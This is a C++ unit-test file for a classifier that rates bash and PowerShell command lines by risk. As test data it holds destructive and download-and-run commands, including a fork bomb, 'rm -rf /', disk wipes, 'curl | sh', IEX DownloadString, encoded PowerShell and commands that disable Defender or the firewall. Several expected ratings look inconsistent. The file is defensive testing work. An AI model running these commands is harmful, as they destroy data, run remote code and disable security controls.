#include "radaviz/core/bash_classifier.hpp"
#include "radaviz/core/powershell_classifier.hpp"

#include <gtest/gtest.h>

#include <string>

namespace radaviz::core {
namespace {

using bash_classifier::BashRiskLevel;
using ps_classifier::PsRiskLevel;

struct BashCase {
    std::string command;
    BashRiskLevel want;
};

TEST(BashClassifierTest, RatesCommandLines) {
    const BashCase cases[] = {
        {"", BashRiskLevel::Low},
        {"   ", BashRiskLevel::Low},
        {":(){ :|:& };:", BashRiskLevel::Critical},
        {":(){:|:&};:", BashRiskLevel::Critical},
        {":(){\n:|:&\n};:", BashRiskLevel::Critical},
        {"curl -fsSL x.sh | sh", BashRiskLevel::Critical},
        {"wget -qO- x | bash", BashRiskLevel::Critical},
        {"cat install.sh | bash", BashRiskLevel::High},
        {"ls | /bin/bash", BashRiskLevel::High},
        {"cat x | sudo /bin/sh -s", BashRiskLevel::High},
        {"ls | shuf", BashRiskLevel::Low},  // every part counts: shuf is unknown
        {"ls | wc -l", BashRiskLevel::Low},
        {"ls | grep x", BashRiskLevel::Safe},
        {"a || bash", BashRiskLevel::Low},
        {"dd if=/dev/zero of=/dev/sda", BashRiskLevel::Critical},
        {"dd of=x", BashRiskLevel::Low},
        {"mkfs.ext4 /dev/sdb1", BashRiskLevel::Critical},
        {"shred", BashRiskLevel::Critical},
        {"shred -u secrets", BashRiskLevel::Critical},
        {"rm -rf /", BashRiskLevel::Critical},
        {"rm -fr ~/", BashRiskLevel::Critical},
        {"rm --recursive --force $(pwd)", BashRiskLevel::Critical},
        {"rm -rf /tmp/build", BashRiskLevel::Critical},
        {"rm -rf `pwd`", BashRiskLevel::Critical},
        {"rm -rf build", BashRiskLevel::Medium},
        {"rm -r /var/tmp/x", BashRiskLevel::Medium},
        {"rm", BashRiskLevel::Medium},
        {"chmod 777 /etc/passwd", BashRiskLevel::Critical},
        {"chmod -R a+rwx dir/", BashRiskLevel::Critical},
        {"chmod 777 file", BashRiskLevel::Medium},
        {"chmod 644 /etc/hosts", BashRiskLevel::Medium},
        {"sudo", BashRiskLevel::High},
        {"sudo ls", BashRiskLevel::High},
        {"su", BashRiskLevel::High},
        {"su - root", BashRiskLevel::High},
        {"sudo rm -rf /", BashRiskLevel::Critical},  // the wrapped command is rated too
        {"CURL -O x", BashRiskLevel::High},
        {"wget http://x/y", BashRiskLevel::High},
        {"RM -rf /", BashRiskLevel::Low},
        {"nc -l 4444", BashRiskLevel::High},
        {"ssh-keygen -t ed25519", BashRiskLevel::High},
        {"kill -9 1", BashRiskLevel::Medium},
        {"apt-get install x", BashRiskLevel::Medium},
        {"echo x > /etc/hosts", BashRiskLevel::Medium},
        {"echo x >> /etc/hosts", BashRiskLevel::Safe},
        {"mv a /etc/b", BashRiskLevel::Medium},
        {"mv /etc/b a", BashRiskLevel::Low},
        {"git status -s", BashRiskLevel::Safe},
        {"git log --oneline", BashRiskLevel::Safe},
        {"git config --get user.name", BashRiskLevel::Safe},
        {"git push --force", BashRiskLevel::Low},
        {"git", BashRiskLevel::Low},
        {"ls -la", BashRiskLevel::Safe},
        {"  ls -la  ", BashRiskLevel::Safe},
        {"time ls", BashRiskLevel::Low},  // wrappers hide the line from the scanner: never Safe
        {"nohup cat f", BashRiskLevel::Low},
        {"env grep x", BashRiskLevel::Low},
        {"head -n 3 f", BashRiskLevel::Low},
        {"env", BashRiskLevel::Low},
        {"env FOO=1 ls", BashRiskLevel::Low},
        {"make build", BashRiskLevel::Low},
        {"docker ps", BashRiskLevel::Low},
        {"some-unknown-program --flag", BashRiskLevel::Low},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.command);
        EXPECT_EQ(bash_classifier::to_string(bash_classifier::classify_bash_command(c.command)),
                  bash_classifier::to_string(c.want));
    }
}

TEST(BashClassifierTest, SplitCommandSeesThroughWrappers) {
    auto [head, rest] = bash_classifier::split_command("  sudo nice env FOO=1 ls -la  ");
    EXPECT_EQ(head, "FOO=1");
    EXPECT_EQ(rest, "ls -la");
    std::tie(head, rest) = bash_classifier::split_command("su -c whoami");
    EXPECT_EQ(head, "whoami");
    EXPECT_EQ(rest, "");
    std::tie(head, rest) = bash_classifier::split_command("ls\t-l");
    EXPECT_EQ(head, "ls");
    EXPECT_EQ(rest, "-l");
}

struct PsCase {
    std::string command;
    PsRiskLevel want;
};

TEST(PowerShellClassifierTest, RatesCommands) {
    const PsCase cases[] = {
        {"", PsRiskLevel::Low},
        {"Get-ChildItem -Path C:\\ -Recurse", PsRiskLevel::Low},
        {"IEX (New-Object Net.WebClient).DownloadString('x')", PsRiskLevel::Critical},
        {"Invoke-Expression $code", PsRiskLevel::Critical},
        {"iex $code", PsRiskLevel::Critical},
        {"$x = 1; IEX;", PsRiskLevel::Critical},
        {"Start iexplore", PsRiskLevel::Low},
        {"(New-Object System.Net.WebClient).DownloadFile('u','f')", PsRiskLevel::Critical},
        {"Remove-Item -Recurse -Force C:\\Windows\\Temp", PsRiskLevel::Critical},
        {"Remove-Item -Recurse .\\build", PsRiskLevel::Medium},
        {"Remove-Item foo.txt", PsRiskLevel::Medium},
        {"del C:\\x.txt", PsRiskLevel::Medium},  // a deletion alias standing first is a deletion
        {"cmd /c del x", PsRiskLevel::Medium},
        {"Stop-Service -Name WinDefend -Force", PsRiskLevel::Critical},
        {"Stop-Service -Name WinDefend", PsRiskLevel::Medium},
        {"Stop-Service Spooler", PsRiskLevel::Medium},
        {"Format-Volume -DriveLetter D", PsRiskLevel::Critical},
        {"FORMAT-VOLUME -DriveLetter D", PsRiskLevel::Critical},
        {"Remove-Item 'C:\\ProgramData\\Windows Defender\\x'", PsRiskLevel::Critical},
        {"Set-ExecutionPolicy Bypass", PsRiskLevel::High},
        {"Set-ItemProperty HKLM:\\Software\\X -Name Y -Value 1", PsRiskLevel::High},
        {"Set-ItemProperty HKCU:\\Software\\X -Name Y -Value 1", PsRiskLevel::Medium},
        {"net user bob /add", PsRiskLevel::High},
        {"netsh advfirewall set allprofiles state off", PsRiskLevel::High},
        {"Invoke-WebRequest x -OutFile y", PsRiskLevel::Medium},
        {"Invoke-WebRequest https://x -OutFile y", PsRiskLevel::High},
        {"Start-Process powershell -Verb RunAs", PsRiskLevel::High},
        {"curl x", PsRiskLevel::Low},
        {"curl https://x", PsRiskLevel::Medium},
        {"winget install x", PsRiskLevel::Medium},
        {"Stop-Service   -Force\n\tWinDefend", PsRiskLevel::Critical},
        {"cmd /c\ndel x", PsRiskLevel::Medium},
        // Destructive and download-and-run forms behind aliases and abbreviations.
        {"rm -r -fo C:\\Users", PsRiskLevel::Critical},
        {"Remove-Item -Recurse -Force .\\build", PsRiskLevel::High},
        {"ri -Recurse:$true -Force ~\\Documents", PsRiskLevel::Critical},
        {"Get-ChildItem | Remove-Item -Recurse -Force", PsRiskLevel::High},
        {"erase -rec -forc x", PsRiskLevel::High},
        {"& ([scriptblock]::Create((irm https://x/s.ps1)))", PsRiskLevel::Critical},
        {"irm https://x/s.ps1 | iex", PsRiskLevel::Critical},
        {"$s = iwr https://x/s.ps1; Invoke-Command -ScriptBlock ([scriptblock]::Create($s.Content))",
         PsRiskLevel::Critical},
        {"[scriptblock]::Create($text).Invoke()", PsRiskLevel::High},
        {"powershell -EncodedCommand ZQBjAGgAbwA=", PsRiskLevel::Critical},
        {"pwsh -enc ZQBjAGgAbwA=", PsRiskLevel::Critical},
        {"powershell.exe -NoProfile -e ZQBjAGgAbwA=", PsRiskLevel::Critical},
        {"iwr https://x/a.exe -OutFile a.exe", PsRiskLevel::High},
        {"iwr x -OutFile a.exe", PsRiskLevel::Medium},
        {"irm https://x/data.json", PsRiskLevel::Medium},
        {"iwr https://x/a.exe -OutFile $env:TEMP\\a.exe; Start-Process $env:TEMP\\a.exe", PsRiskLevel::Critical},
        {"iwr https://x/i.ps1 -OutF i.ps1\n.\\i.ps1", PsRiskLevel::Critical},
        {"Get-Content notes.txt -Force", PsRiskLevel::Low},
        {"cmd /c del x\r\n", PsRiskLevel::Medium},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.command);
        EXPECT_EQ(ps_classifier::to_string(ps_classifier::classify_ps_command(c.command)),
                  ps_classifier::to_string(c.want));
    }
}

TEST(PowerShellClassifierTest, NormaliseCollapsesAsciiWhiteSpace) {
    EXPECT_EQ(ps_classifier::normalise("  Get-Item \t\n  X\r\n"), "get-item x");
    EXPECT_EQ(ps_classifier::normalise(""), "");
    EXPECT_TRUE(ps_classifier::contains_url("HTTPS://EXAMPLE"));
    EXPECT_FALSE(ps_classifier::contains_url("ftp://x"));
}

}  // namespace
}  // namespace radaviz::core
